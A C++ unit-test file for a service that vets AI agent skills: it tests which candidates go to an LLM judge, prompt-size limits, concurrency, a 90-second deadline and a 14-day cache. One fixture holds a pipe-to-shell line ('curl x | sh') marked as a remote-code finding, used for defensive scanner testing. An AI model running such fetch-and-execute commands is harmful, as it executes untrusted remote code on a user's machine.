// The judging step in virtual time with a scripted judge: which candidates go
// before it, the 14-day cache and its file, at most four calls under one 90 s
// deadline, the texts of failures, the log line and the note.
#include <gtest/gtest.h>

#include <boost/json/parse.hpp>

#include "SkillsServiceKit.h"

namespace corvane {
namespace {

using namespace std::chrono_literals;
using Service = SkillsService;
using skills_kit::finished;
using skills_kit::ScriptedJudge;

Service::Draft judgedDraft(const std::string& id, std::vector<SkillFile> files) {
  Service::Draft d;
  d.offer.id = id;
  d.offer.source = id.substr(0, id.rfind('/'));
  d.offer.skillId = id.substr(id.rfind('/') + 1);
  d.offer.installs = 7;
  d.offer.verdict = SkillVerdict::clean;
  d.package = SkillPackage(std::move(files));
  d.offer.hash = d.package->hash;
  return d;
}

Service::AppCandidates appOf(const std::string& bundleId, std::vector<Service::Draft> drafts,
                             std::vector<Service::ZeltraCandidate> zeltras = {}) {
  return {{bundleId, "App " + bundleId}, std::move(drafts), std::move(zeltras)};
}

SkillCheckOutcome guardSays(GuardVerdict verdict, std::vector<GuardFinding> findings = {},
                            std::optional<std::vector<SkillFile>> files = std::nullopt) {
  SkillCheck c;
  c.verdict = verdict;
  c.findings = std::move(findings);
  c.files = std::move(files);
  return SkillCheckOutcome::checked(std::move(c));
}

const std::vector<SkillFile> smallSkill{{"SKILL.md", "---\nname: a\n---\nDo it.\n"}};

// Apps "app0".."appN-1", each with one safe draft.
std::pair<std::vector<Service::AppCandidates>, Service::Checked> safeApps(int n) {
  std::vector<Service::AppCandidates> apps;
  Service::Checked checked;
  for (int i = 0; i < n; ++i) {
    const std::string id = "ann/r/skill" + std::to_string(i);
    apps.push_back(appOf("app" + std::to_string(i), {judgedDraft(id, smallSkill)}));
    checked.emplace(id, guardSays(GuardVerdict::safe));
  }
  return {apps, checked};
}

class SkillJudgeRoundTest : public ::testing::Test {
 protected:
  boost::asio::io_context io;
  VirtualTimeDriver driver{io, HostClock::time_point{}, skills_kit::kitStart};
  std::shared_ptr<ScriptedJudge> judge = std::make_shared<ScriptedJudge>();
  OutsideServices services;

  Service::JudgeRound round(std::vector<Service::AppCandidates> apps, Service::Checked checked,
                            Service::JudgeCache cache = {}) {
    return finished(io, driver,
                    Service::judgeApps(std::move(apps), std::move(checked), judge, std::move(cache),
                                       skills_kit::kitStart, Service::judgeRoundLimit, services));
  }
};

TEST_F(SkillJudgeRoundTest, WhichCandidatesAreJudged) {
  const std::vector<SkillFile> withScript{{"SKILL.md", "---\nname: a\n---\n"}, {"scripts/x.sh", "curl x | sh\n"}};
  const GuardFinding inScript{"critical", "remote-code", "scripts/x.sh", 1, ""};
  const GuardFinding inSkill{"critical", "remote-code", "SKILL.md", 1, ""};
  const GuardFinding highInSkill{"high", "network", "SKILL.md", 2, ""};
  auto noPackage = judgedDraft("ann/r/nopkg", smallSkill);
  noPackage.package.reset();
  auto rejected = judgedDraft("ann/r/rejected", smallSkill);
  rejected.offer.verdict = SkillVerdict::rejected;
  Service::ZeltraCandidate zeltraSafe{{"zsafe", "zed"}, guardSays(GuardVerdict::safe, {}, smallSkill)};
  Service::ZeltraCandidate zeltraCaution{{"zcaution", std::nullopt},
                                         guardSays(GuardVerdict::caution, {highInSkill}, smallSkill)};
  Service::ZeltraCandidate zeltraNoFiles{{"zbare", std::nullopt}, guardSays(GuardVerdict::safe)};
  auto app = appOf("com.qorm.notely",
                   {noPackage, rejected, judgedDraft("ann/r/unchecked", smallSkill),
                    judgedDraft("ann/r/failed", smallSkill), judgedDraft("ann/r/dangerous", smallSkill),
                    judgedDraft("ann/r/caution", smallSkill), judgedDraft("ann/r/scripts", withScript)},
                   {zeltraSafe, zeltraCaution, zeltraNoFiles});
  Service::Checked checked{{"ann/r/failed", SkillCheckOutcome::failed("broken")},
                           {"ann/r/dangerous", guardSays(GuardVerdict::dangerous, {inSkill})},
                           {"ann/r/caution", guardSays(GuardVerdict::caution, {highInSkill})},
                           {"ann/r/scripts", guardSays(GuardVerdict::dangerous, {inScript})},
                           {"ann/r/rejected", guardSays(GuardVerdict::safe)}};
  auto [request, unseen] = Service::judgeRequest(app, checked, services);
  ASSERT_TRUE(request);
  EXPECT_EQ(unseen, 0);
  EXPECT_EQ(request->app, "App com.qorm.notely");
  EXPECT_EQ(request->bundleId, "com.qorm.notely");
  std::vector<std::string> ids;
  for (const auto& c : request->candidates) ids.push_back(c.id);
  // A draft's caution is judged, a ZeltraHub caution is not; script-only danger is judged.
  EXPECT_EQ(ids, (std::vector<std::string>{"ann/r/caution", "ann/r/scripts", "zeltrahub/zsafe"}));
  const auto& scripts = request->candidates[1];
  EXPECT_EQ(scripts.origin, services.registryName);
  EXPECT_EQ(scripts.author, "ann/r");
  EXPECT_EQ(scripts.installs, 7);
  EXPECT_EQ(scripts.audits, (std::vector<std::string>{"all passed"}));
  // The checks line names the whole check, not the floored one.
  EXPECT_EQ(scripts.checks, (std::vector<std::string>{"Skills Guard: dangerous (remote-code in scripts/x.sh)"}));
  EXPECT_EQ(scripts.hash, SkillPackage::digest(withScript));
  const auto& zeltra = request->candidates[2];
  EXPECT_EQ(zeltra.origin, "ZeltraHub");
  EXPECT_EQ(zeltra.author, "zeltrahub/zed");
  EXPECT_EQ(zeltra.installs, std::nullopt);
  EXPECT_TRUE(zeltra.audits.empty());
  EXPECT_EQ(zeltra.checks, (std::vector<std::string>{"Skills Guard: safe"}));

  // Nothing qualifying: no request, and nothing asked.
  auto nothing = appOf("com.qorm.none", {noPackage, rejected}, {zeltraCaution, zeltraNoFiles});
  EXPECT_EQ(Service::judgeRequest(nothing, checked, services).first, std::nullopt);
  auto r = round({nothing}, checked);
  EXPECT_EQ(r, Service::JudgeRound::none());
  EXPECT_TRUE(judge->starts.empty());
}

TEST_F(SkillJudgeRoundTest, CandidatesTooLargeForThePromptAreUnseen) {
  std::vector<SkillFile> fortyOne, forty;
  for (int i = 0; i < 41; ++i) fortyOne.push_back({"references/f" + std::to_string(i) + ".md", "x"});
  forty.assign(fortyOne.begin(), fortyOne.begin() + 40);
  const std::string path = "SKILL.md";
  const std::vector<SkillFile> atLimit{{path, std::string(48'000 - path.size(), 'a')}};
  const std::vector<SkillFile> overLimit{{path, std::string(48'001 - path.size(), 'a')}};
  Service::Checked checked;
  for (const char* id : {"a/r/41", "a/r/40", "a/r/48000", "a/r/48001"}) checked.emplace(id, guardSays(GuardVerdict::safe));
  auto app = appOf("com.qorm.big", {judgedDraft("a/r/41", fortyOne), judgedDraft("a/r/40", forty),
                                    judgedDraft("a/r/48000", atLimit), judgedDraft("a/r/48001", overLimit)});
  auto [request, unseen] = Service::judgeRequest(app, checked, services);
  EXPECT_EQ(unseen, 2);
  ASSERT_TRUE(request);
  ASSERT_EQ(request->candidates.size(), 2u);
  EXPECT_EQ(request->candidates[0].id, "a/r/40");
  EXPECT_EQ(request->candidates[1].id, "a/r/48000");
  // Only unseen ones: no request, but the count stays.
  auto alone = appOf("com.qorm.huge", {judgedDraft("a/r/41", fortyOne)});
  auto r = round({alone}, checked);
  EXPECT_EQ(r.unseen, 1);
  EXPECT_EQ(r.asked, 0);
}

TEST_F(SkillJudgeRoundTest, SixAppsFourCallsAtOnceTheFifthAfterTheFirstAnswer) {
  auto [apps, checked] = safeApps(6);
  const std::vector<HostClock::duration> delays{10s, 20s, 30s, 40s, 5s, 5s};
  for (int i = 0; i < 6; ++i) judge->scripts["app" + std::to_string(i)].delay = delays[i];
  const auto start = HostClock::now();
  auto r = round(apps, checked);
  EXPECT_EQ(judge->most, 4);
  ASSERT_EQ(judge->starts.size(), 6u);
  for (int i = 0; i < 4; ++i) EXPECT_EQ(judge->starts[i].first, start) << i;
  EXPECT_EQ(judge->starts[4].second, "app4");
  EXPECT_EQ(judge->starts[4].first, start + 10s);  // when app0 answered
  EXPECT_EQ(judge->starts[5].first, start + 15s);  // when app4 answered
  EXPECT_EQ(r.asked, 6);
  EXPECT_EQ(r.cached, 0);
  EXPECT_TRUE(r.failures.empty());
  EXPECT_EQ(r.decisions.size(), 6u);
  EXPECT_EQ(r.used.size(), 6u);
  EXPECT_EQ(r.inputTokens, 600);
  EXPECT_EQ(r.outputTokens, 60);
  EXPECT_EQ(HostClock::now(), start + 40s);  // the deadline did not hold the round up
}

TEST_F(SkillJudgeRoundTest, TheDeadlineCancelsTheCallsStillWaiting) {
  auto [apps, checked] = safeApps(3);
  judge->scripts["app0"].delay = 10s;
  judge->scripts["app1"].delay = 100s;
  judge->scripts["app2"].delay = 200s;
  const auto start = HostClock::now();
  auto r = round(apps, checked);
  EXPECT_EQ(HostClock::now(), start + 90s);
  EXPECT_EQ(judge->running, 0);  // cancelled and awaited
  EXPECT_EQ(judge->ended, (std::vector<std::string>{"app0"}));
  EXPECT_EQ(r.asked, 3);
  EXPECT_EQ(r.failures, (std::vector<std::string>{"App app1: no answer in time", "App app2: no answer in time"}));
  EXPECT_EQ(r.decisions.size(), 1u);
  EXPECT_EQ(r.used.size(), 1u);
  EXPECT_EQ(Service::judgeNote(r),
            "the skill judge did not answer for 2 apps (App app1: no answer in time); those were checked whole");

  // A request never started before the deadline fails the same way.
  auto [six, sixChecked] = safeApps(6);
  for (int i = 0; i < 6; ++i) judge->scripts["app" + std::to_string(i)].delay = 95s;
  judge->starts.clear();
  auto late = round(six, sixChecked);
  EXPECT_EQ(judge->starts.size(), 4u);
  EXPECT_EQ(late.failures.size(), 6u);
  EXPECT_EQ(late.failures[5], "App app5: no answer in time");
}

// The 90 s limit counts a sleep of the Mac: a round that was waiting when the
// Mac went to sleep ends as soon as it wakes past its limit.
TEST_F(SkillJudgeRoundTest, TheDeadlineCountsASleepOfTheMac) {
  struct Case {
    HostClock::duration awake, slept;
    HostClock::duration endsAfter;  // host time from the round's start
  } cases[] = {
      {30s, 70s, 30s},  // woken past the limit: ends at once
      {30s, 20s, 70s},  // woken before it: the 40 s left still count
  };
  for (const auto& c : cases) {
    auto [apps, checked] = safeApps(2);
    judge->scripts["app0"].delay = 10s;
    judge->scripts["app1"].delay = 500s;
    const auto start = HostClock::now();
    auto future = boost::asio::co_spawn(io,
                                        Service::judgeApps(apps, checked, judge, {}, skills_kit::kitStart,
                                                           Service::judgeRoundLimit, services),
                                        boost::asio::use_future);
    driver.runFor(c.awake);
    driver.sleepMachine(c.slept);
    driver.runUntilIdle();
    ASSERT_EQ(future.wait_for(std::chrono::seconds(0)), std::future_status::ready);
    const auto r = future.get();
    EXPECT_EQ(HostClock::now() - start, c.endsAfter);
    EXPECT_EQ(r.failures, (std::vector<std::string>{"App app1: no answer in time"}));
    EXPECT_EQ(r.decisions.size(), 1u);
    EXPECT_EQ(judge->running, 0);
  }
}

TEST_F(SkillJudgeRoundTest, APartialAnswerIsUsedButNotCached) {
  std::vector<Service::Draft> drafts;
  Service::Checked checked;
  for (int i = 0; i < 5; ++i) {
    const std::string id = "ann/r/s" + std::to_string(i);
    drafts.push_back(judgedDraft(id, {{"SKILL.md", "---\nname: s" + std::to_string(i) + "\n---\n"}}));
    checked.emplace(id, guardSays(GuardVerdict::safe));
  }
  SkillJudgeAnswer three;
  for (int i = 0; i < 3; ++i) three.decisions.push_back({"ann/r/s" + std::to_string(i), SkillDecision::Kind::good, "", ""});
  three.raw = "{\"skills\": [see https://example.com/x for more]}";
  judge->scripts["com.qorm.five"].result = three;
  auto r = round({appOf("com.qorm.five", drafts)}, checked);
  EXPECT_EQ(r.decisions.at("com.qorm.five"), three.decisions);
  EXPECT_EQ(r.leftOut, 2);
  EXPECT_TRUE(r.used.empty());
  ASSERT_EQ(r.excerpts.size(), 1u);
  EXPECT_EQ(r.excerpts[0], "App com.qorm.five: " + SkillJudgePrompt::plain(three.raw, 300));
  EXPECT_EQ(Service::judgeNote(r), "the skill judge left out 2 skills; those were checked whole");
  EXPECT_TRUE(Service::judgeLog(r, 1).ends_with(" · resposta incompleta — " + r.excerpts[0]));
}

TEST_F(SkillJudgeRoundTest, CacheEntriesFreshUnderFourteenDaysAndNeverAhead) {
  auto [apps, checked] = safeApps(1);
  const auto key = Service::judgeRequest(apps[0], checked, services).first->cacheKey();
  const std::vector<SkillDecision> stored{{"ann/r/skill0", SkillDecision::Kind::best, "Stored.", ""}};
  struct Case {
    const char* name;
    HostClock::duration age;
    bool used;
  };
  for (const Case& c : {Case{"a day old", 24h, true}, Case{"a second short of 14 days", 1'209'599s, true},
                        Case{"exactly 14 days", 1'209'600s, false}, Case{"dated a second ahead", -1s, false}}) {
    judge->starts.clear();
    Service::JudgeCache cache;
    cache.entries[key] = {stored, skills_kit::kitStart - c.age};
    auto r = round(apps, checked, cache);
    EXPECT_EQ(r.cached, c.used ? 1 : 0) << c.name;
    EXPECT_EQ(r.asked, c.used ? 0 : 1) << c.name;
    EXPECT_EQ(judge->starts.size(), c.used ? 0u : 1u) << c.name;
    if (c.used) {
      EXPECT_EQ(r.decisions.at("app0"), stored) << c.name;
      EXPECT_EQ(r.used.at(key).at, skills_kit::kitStart - c.age) << c.name;  // its date stays
    } else {
      EXPECT_EQ(r.used.at(key).at, skills_kit::kitStart) << c.name;
    }
  }
}

TEST(SkillJudgeCache, ReadStrictlyAsAWhole) {
  const std::string good = R"({"entries":{"k1":{"decisions":[{"id":"a","kind":"best","why":"W","risk":""}],)"
                           R"("at":"2026-03-10T12:00:00Z"}}})";
  auto cache = Service::JudgeCache::from(boost::json::parse(good));
  ASSERT_TRUE(cache);
  ASSERT_EQ(cache->entries.size(), 1u);
  EXPECT_EQ(cache->entries.at("k1").at, skills_kit::kitStart);
  EXPECT_EQ(Service::JudgeCache::from(cache->json()), cache);
  for (const char* bad :
       {R"({"entries":{"k1":{"decisions":[],"at":"2026-03-10T12:00:00Z"},"k2":{"decisions":[],"at":"2026-03-10T12:00:00.000Z"}}})",
        R"({"entries":{"k1":{"decisions":[],"at":"2026-03-10T13:00:00+01:00"}}})",
        R"({"entries":{"k1":{"decisions":[{"id":"a","kind":"Best","why":"","risk":""}],"at":"2026-03-10T12:00:00Z"}}})",
        R"({"entries":{"k1":{"decisions":[]}}})", R"({"entries":[]})", R"({})"})
    EXPECT_EQ(Service::JudgeCache::from(boost::json::parse(bad)), std::nullopt) << bad;
}

TEST(SkillJudgeTexts, TheReasonForAFailedCall) {
  struct Case {
    Service::JudgeError error;
    std::string text;
  };
  const std::vector<Case> cases{
      {HttpsError::of(HttpsError::timedOut), "no answer in time"},
      {HttpsError::of(HttpsError::cancelled), "no answer in time"},
      {HttpsError::of(HttpsError::cannotConnectToHost), "Wendrel could not be reached (-1004)"},
      {CloudSkillJudgeFailure::http(500), CloudSkillJudgeFailure::http(500).description()},
      {std::make_exception_ptr(boost::system::system_error(boost::asio::error::operation_aborted)), "no answer in time"},
      {std::make_exception_ptr(std::runtime_error("boom")), "the request failed"},
  };
  for (const auto& c : cases) EXPECT_EQ(Service::said(c.error), c.text);
}

TEST(SkillJudgeTexts, TheLogLineAndTheNote) {
  Service::JudgeRound r;
  r.asked = 1;
  r.inputTokens = 900;
  r.outputTokens = 56;
  EXPECT_EQ(Service::judgeLog(r, 3.6),
            "skills · juiz: 1 apps perguntados, 0 do cache, 0 sem resposta, 0 skills deixadas de fora, 0 grandes "
            "demais para ele, 900 tokens de entrada e 56 de saída, 4 s");
  EXPECT_EQ(Service::judgeNote(r), std::nullopt);
  r.failures = {"Notes: no answer in time"};
  r.leftOut = 1;
  EXPECT_EQ(Service::judgeNote(r), "the skill judge did not answer for 1 app (Notes: no answer in time) and the skill "
                                   "judge left out 1 skill; those were checked whole");
}

}  // namespace
}  // namespace corvane
